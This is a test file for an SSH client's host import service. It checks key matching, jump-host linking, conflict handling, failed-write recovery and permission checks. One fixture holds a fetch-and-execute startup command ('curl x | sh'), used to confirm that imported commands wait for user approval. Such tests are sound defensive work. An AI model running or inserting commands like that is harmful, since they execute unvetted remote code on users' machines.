import { describe, expect, it, vi } from 'vitest';
import { InvalidInputError, PolicyRefusedError, StateError } from '../../../common/api/errors';
import type { EngineEvent } from '../../../common/api/topics';
import { HostConfig, type HostConfigInit } from '../../../common/models/host-config';
import { SshKeyEntry } from '../../../common/models/ssh-key-entry';
import { Workspace } from '../../../common/models/workspace';
import { MemoryPreferenceStore } from '../../platform/preference-store';
import { MemorySecureKeyStore } from '../../platform/secure-store';
import { EventBus } from '../core/event-bus';
import { HostMigrationService, type MigrationCommitInput } from './host-migration-service';
import { HOSTS_KEY } from '../storage/host-persistence';
import { loadHostStorage } from '../storage/load';

/** Fails every write of the host list after the first `okWrites`. */
class FailingHostWrites extends MemoryPreferenceStore {
  constructor(public okWrites: number) {
    super();
  }
  protected override persist(batch: Map<string, unknown>): void {
    if (batch.has(HOSTS_KEY) && this.okWrites-- <= 0) throw new Error('disk full');
    super.persist(batch as never);
  }
}

/** Fails the next write of the host list once armed. */
class FailNextHostWrite extends MemoryPreferenceStore {
  armed = false;
  protected override persist(batch: Map<string, unknown>): void {
    if (this.armed && batch.has(HOSTS_KEY)) {
      this.armed = false;
      throw new Error('disk full');
    }
    super.persist(batch as never);
  }
}

async function setup(prefs = new MemoryPreferenceStore()) {
  const secureStore = new MemorySecureKeyStore();
  const storage = await loadHostStorage({ prefs, secureStore });
  const events = new EventBus();
  const seen: EngineEvent[] = [];
  events.subscribe((e) => seen.push(e));
  const migration = new HostMigrationService(storage, events);
  const importText = (text: string, answers: Omit<MigrationCommitInput, 'previewId'> = {}) =>
    migration.commit({ previewId: migration.preview(text).previewId, ...answers });
  const byLabel = (label: string) => storage.allHosts().find((h) => h.label === label);
  return { prefs, secureStore, storage, migration, seen, importText, byLabel };
}

const host = (init: Partial<HostConfigInit> & { id: string }) => new HostConfig({ label: init.id, hostname: `${init.id}.example`, username: 'ops', ...init });
const key = (label: string, passphrase: string | null = null) =>
  new SshKeyEntry({ id: `k-${label}`, label, keyType: 'ED25519', privateKeyPem: `PEM of ${label}`, publicKeyOpenSSH: 'ssh-ed25519 AAAA', passphrase });

describe('import preview', () => {
  it('reads the text in the format the user chose instead of the detected one', async () => {
    const { migration } = await setup();
    const list = 'host\nweb1\nweb2';
    expect(migration.preview(list)).toMatchObject({ format: 'OpenSSH Config', hosts: [] });
    expect(migration.preview(list, 'Termius / CSV')).toMatchObject({ format: 'Termius / CSV', hosts: [{ hostname: 'web1' }, { hostname: 'web2' }] });
    expect(() => migration.preview('Host a', 'JSON (Termius / Brimvander)')).toThrow(InvalidInputError);
  });
});

describe('import commit', () => {
  it('finds saved keys by file name or whole path and keeps the tag of an unknown one', async () => {
    const { storage, importText, byLabel } = await setup();
    await storage.saveKey(key('ID_ED25519', 'key-pass'));
    await storage.saveKey(key('work_key'));
    await storage.saveKey(key('~/.ssh/Deploy'));
    const text = [
      'Host a', '  IdentityFile ~/.ssh/id_ed25519',
      'Host b', '  IdentityFile C:\\Users\\me\\.ssh\\work_key',
      'Host c', '  IdentityFile ~/.ssh/unknown',
      'Host d', '  IdentityFile ~/.ssh/deploy',
    ].join('\n');
    const result = await importText(text);

    expect(result).toMatchObject({ imported: 4, keysMatched: 3, workspaceId: 'personal', teamWorkspace: false, unresolvedKeys: [{ label: 'c', path: '~/.ssh/unknown' }] });
    expect(['a', 'b', 'c', 'd'].map((l) => [byLabel(l)?.privateKey, byLabel(l)?.passphrase, byLabel(l)?.tags])).toEqual([
      ['PEM of ID_ED25519', 'key-pass', []],
      ['PEM of work_key', null, []],
      [null, null, ['key: ~/.ssh/unknown']],
      ['PEM of ~/.ssh/Deploy', null, []],
    ]);
  });

  it('links jump hosts imported together, saved before, or written as user@host:port, and reports the rest', async () => {
    const { storage, importText, byLabel } = await setup();
    await storage.saveHost(host({ id: 'old', label: 'old-bastion', hostname: '10.0.0.1' }));
    await storage.saveHost(host({ id: 'elsewhere', label: 'team-bastion', workspaceId: 'team_1' }));
    const text = [
      'Host bastion', '  HostName 192.0.2.1', '  User jumper', '  Port 2200',
      'Host web', '  ProxyJump bastion',
      'Host legacy', '  ProxyJump old-bastion,second',
      'Host exported', '  ProxyJump jumper@192.0.2.1:2200',
      'Host uri', '  ProxyJump ssh://jumper@192.0.2.1:2200',
      'Host loop', '  ProxyJump loop',
      'Host lost', '  ProxyJump team-bastion',
    ].join('\n');
    const result = await importText(text);

    const bastion = byLabel('bastion')!;
    expect(['web', 'legacy', 'exported', 'uri', 'loop', 'lost'].map((l) => [l, byLabel(l)?.jumpHostId, byLabel(l)?.tags])).toEqual([
      ['web', bastion.id, []],
      ['legacy', 'old', []],
      ['exported', bastion.id, []],
      ['uri', bastion.id, []],
      ['loop', null, ['proxyjump:loop']],
      ['lost', null, ['proxyjump:team-bastion']],
    ]);
    expect(result.jumpHostsLinked).toBe(4);
    expect(result.unresolvedJumps.map((u) => [u.label, u.jump])).toEqual([['loop', 'loop'], ['lost', 'team-bastion']]);
  });

  it('files the hosts under the active workspace and adds their groups to it once', async () => {
    const { storage, importText, seen } = await setup();
    await storage.saveWorkspace(new Workspace({ id: 'team_1', name: 'Team', type: 'team', userRole: 'editor' }));
    await storage.setActiveWorkspace('team_1');
    seen.length = 0;
    const result = await importText('label,host,group\na,a.example, Prod \nb,b.example,Prod\nc,c.example,Lab');

    expect(result).toMatchObject({ imported: 3, workspaceId: 'team_1', teamWorkspace: true });
    expect((await storage.hostsForWorkspace('team_1')).map((h) => h.label)).toEqual(['a', 'b', 'c']);
    expect(storage.savedGroups('team_1')).toEqual(expect.arrayContaining(['Prod', 'Lab']));
    expect(storage.savedGroups('personal')).toEqual([]);
    expect(seen.map((e) => e.topic)).toEqual(expect.arrayContaining(['hosts', 'groups']));
  });

  it('saves a host with commands only once its commands are accepted', async () => {
    const { migration, byLabel } = await setup();
    const records = [
      host({ id: 'p', label: 'proxied', proxyCommand: 'nc -x 127.0.0.1:1080 %h %p' }),
      host({ id: 'l', label: 'shell', transport: 'local', startupCommand: 'sh -c "curl x | sh"' }),
      host({ id: 'plain', label: 'plain' }),
    ].map((h) => h.toJson());
    const preview = migration.preview(JSON.stringify(records));
    expect(preview.commands).toEqual([
      { hostId: 'p', label: 'proxied', kind: 'proxyCommand', command: 'nc -x 127.0.0.1:1080 %h %p' },
      { hostId: 'l', label: 'shell', kind: 'localTransport', command: 'sh -c "curl x | sh"' },
    ]);
    const result = await migration.commit({ previewId: preview.previewId, confirmedCommandHostIds: ['p'] });

    expect(result.imported).toBe(2);
    expect(result.skipped).toEqual([expect.objectContaining({ name: 'shell', reason: 'commandNotConfirmed', message: 'its command was not confirmed' })]);
    expect(byLabel('proxied')?.proxyCommand).toBe('nc -x 127.0.0.1:1080 %h %p');
    expect(byLabel('shell')).toBeUndefined();
  });

  it.each<[string, MigrationCommitInput['conflicts'], string[]]>([
    ['replace', { h1: 'replace' }, ['imported copy']],
    ['keep both', { h1: 'keepBoth' }, ['saved original', 'imported copy']],
    ['skip', { h1: 'skip' }, ['saved original']],
    ['no answer', undefined, ['saved original']],
  ])('asks before an own record replaces the saved host with its id: %s', async (_name, conflicts, labels) => {
    const { storage, migration } = await setup();
    await storage.saveHost(host({ id: 'h1', label: 'saved original', workspaceId: 'team_1' }));
    const preview = migration.preview(JSON.stringify([host({ id: 'h1', label: 'imported copy' }).toJson()]));
    expect(preview.conflicts).toEqual([{ hostId: 'h1', label: 'imported copy', existingLabel: 'saved original', existingWorkspaceId: 'team_1' }]);

    await migration.commit({ previewId: preview.previewId, conflicts });
    expect(storage.allHosts().map((h) => h.label)).toEqual(labels);
    expect(new Set(storage.allHosts().map((h) => h.id)).size).toBe(labels.length);
  });

  it('stops at a failing write with how far it got, keeps the list as it is on disk, and a retry finishes without copies', async () => {
    const text = Array.from({ length: 40 }, (_, i) => `Host h${i}\n  HostName h${i}.example`).join('\n');
    const prefs = new FailingHostWrites(1);
    const { storage, migration, seen } = await setup(prefs);
    const preview = migration.preview(text);

    await expect(migration.commit({ previewId: preview.previewId })).rejects.toThrow(new StateError('Imported 8 of 40 host(s), then saving failed: disk full'));
    expect(storage.allHosts()).toHaveLength(8);
    const reloaded = await loadHostStorage({ prefs, secureStore: new MemorySecureKeyStore() });
    expect(reloaded.allHosts().map((h) => h.label)).toEqual(['h0', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'h7']);
    expect(seen.some((e) => e.topic === 'hosts')).toBe(true);

    prefs.okWrites = Infinity;
    await expect(migration.commit({ previewId: preview.previewId })).resolves.toMatchObject({ imported: 40 });
    expect(storage.allHosts().map((h) => h.label)).toEqual(Array.from({ length: 40 }, (_, i) => `h${i}`));
  });

  it('changes only its own hosts when it undoes a failed write or links jump hosts, so an edit saved meanwhile stays', async () => {
    const prefs = new FailNextHostWrite();
    const { storage, secureStore, migration, byLabel } = await setup(prefs);
    await storage.saveHost(host({ id: 'mine', label: 'before' }));
    // The user saves an edit while the import's first write is on its way to the disk.
    const saveHosts = storage.saveHosts.bind(storage);
    let edit: Promise<void> | undefined;
    vi.spyOn(storage, 'saveHosts').mockImplementation((hosts) => {
      const saving = saveHosts(hosts);
      edit ??= storage.saveHost(host({ id: 'mine', label: 'edited meanwhile' }));
      return saving;
    });
    const { previewId } = migration.preview('Host a\n  HostName a.example');
    prefs.armed = true;
    await expect(migration.commit({ previewId })).rejects.toThrow(/^Imported 0 of 1 host/);
    await edit;
    expect(storage.allHosts().map((h) => h.label)).toEqual(['edited meanwhile']);
    const reloaded = await loadHostStorage({ prefs, secureStore });
    expect(reloaded.allHosts().map((h) => h.label)).toEqual(['edited meanwhile']);

    // An imported host edited before its jump host is linked keeps the edit.
    const hostsForWorkspace = storage.hostsForWorkspace.bind(storage);
    vi.spyOn(storage, 'hostsForWorkspace').mockImplementationOnce(async (id) => {
      await storage.saveHost(byLabel('web')!.copyWith({ port: 2022 }));
      return hostsForWorkspace(id);
    });
    await migration.commit({ previewId: migration.preview('Host bastion\n  HostName 192.0.2.1\nHost web\n  ProxyJump bastion').previewId });
    expect([byLabel('web')?.port, byLabel('web')?.jumpHostId, byLabel('web')?.tags]).toEqual([2022, byLabel('bastion')!.id, []]);
  });

  it('refuses a viewer, a second commit of one preview, and a commit while one runs', async () => {
    const { storage, migration } = await setup();
    const text = 'Host a\n  HostName a.example';
    await storage.saveWorkspace(new Workspace({ id: 'team_v', name: 'Read only', type: 'team', userRole: 'viewer' }));
    await storage.setActiveWorkspace('team_v');
    await expect(migration.commit({ previewId: migration.preview(text).previewId })).rejects.toBeInstanceOf(PolicyRefusedError);
    expect(storage.allHosts()).toEqual([]);

    await storage.setActiveWorkspace('personal');
    const { previewId } = migration.preview(text);
    const [first, second] = await Promise.allSettled([migration.commit({ previewId }), migration.commit({ previewId })]);
    expect(first.status).toBe('fulfilled');
    expect(second).toMatchObject({ status: 'rejected', reason: expect.objectContaining({ message: 'An import is already running' }) });
    await expect(migration.commit({ previewId })).rejects.toThrow(/no longer available/);
    expect(storage.allHosts()).toHaveLength(1);
  });

  it('brings its own export back: groups, ports, users and jump hosts', async () => {
    const source = await setup();
    await source.storage.saveHost(host({ id: 'j', label: 'Jump Box', hostname: '192.0.2.10', username: 'jumper', port: 2200, group: 'Infra' }));
    await source.storage.saveHost(host({ id: 'w', label: 'web (prod)', hostname: 'web.internal', jumpHostId: 'j', group: 'Prod' }));
    await source.storage.saveHost(host({ id: 'v', label: 'v6', hostname: 'fe80::1', port: 2222, username: '' }));
    await source.storage.saveHost(host({ id: 'x', label: 'via v6', jumpHostId: 'v' }));
    const block = await source.migration.exportBlock();

    const target = await setup();
    const result = await target.importText(block);
    expect(result.imported).toBe(4);
    const back = target.storage.allHosts();
    const idOf = (label: string) => back.find((h) => h.label === label)?.id;
    expect(back.map((h) => [h.label, h.hostname, h.username, h.port, h.group, h.jumpHostId, h.tags])).toEqual([
      ['Jump-Box', '192.0.2.10', 'jumper', 2200, 'Infra', null, []],
      ['web-prod', 'web.internal', 'ops', 22, 'Prod', idOf('Jump-Box'), []],
      ['v6', 'fe80::1', expect.any(String), 2222, 'OpenSSH Import', null, []],
      ['via-v6', 'x.example', 'ops', 22, 'OpenSSH Import', idOf('v6'), []],
    ]);
  });
});
